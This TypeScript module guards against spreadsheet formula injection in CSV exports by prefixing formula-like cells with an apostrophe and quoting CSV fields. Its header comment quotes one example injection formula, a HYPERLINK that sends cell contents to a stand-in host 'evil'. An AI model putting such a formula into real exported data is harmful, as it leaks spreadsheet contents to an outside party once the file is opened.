// Cell texts for the spreadsheets the system writes (CSV on the client, CSV and XLSX on the
// server). Excel and WPS read a cell that starts with "=", "+", "-", "@", a tab or a carriage
// return as a formula, so a name such as `=HYPERLINK("http://evil/?"&A1,"x")` would run when
// the file is opened. Such texts get a leading apostrophe in CSV, which both programs show as
// text; numbers, including negative ones, stay numbers. An XLSX cell is typed: a string cell is
// never a formula, so it needs no apostrophe.

const FORMULA_START = /^[=+\-@\t\r]/;
/** A plain number as the system writes it: optional minus, digits, optional decimals. */
const PLAIN_NUMBER = /^-?\d+(\.\d+)?$/;

/** Whether a spreadsheet program would take this text for a formula. */
export function startsLikeFormula(text: string): boolean {
  return FORMULA_START.test(text) && !PLAIN_NUMBER.test(text);
}

/** The text of a cell, safe to open in a spreadsheet program (null and undefined are empty). */
export function neutraliseCell(value: unknown): string {
  if (value === null || value === undefined) return "";
  if (typeof value === "number") return String(value);
  const text = String(value);
  return startsLikeFormula(text) ? `'${text}` : text;
}

/**
 * A cell as it was before `neutraliseCell`: the apostrophe the system put before a text that
 * looks like a formula comes off again when its own file is read back ("'=1+1" → "=1+1").
 */
export function unguardCell(text: string): string {
  return text.startsWith("'") && startsLikeFormula(text.slice(1)) ? text.slice(1) : text;
}

/** One CSV field: neutralised, then quoted when it holds a comma, a quote or a line feed. */
export function csvField(value: unknown): string {
  const text = neutraliseCell(value);
  return /[",\n]/.test(text) ? `"${text.replace(/"/g, '""')}"` : text;
}

/** CSV text with a byte-order mark so spreadsheet programs read it as UTF-8; CR LF line ends. */
export function csvText(headers: readonly unknown[], rows: readonly (readonly unknown[])[]): string {
  const lines = [headers, ...rows].map((row) => row.map(csvField).join(","));
  return "\uFEFF" + lines.join("\r\n");
}
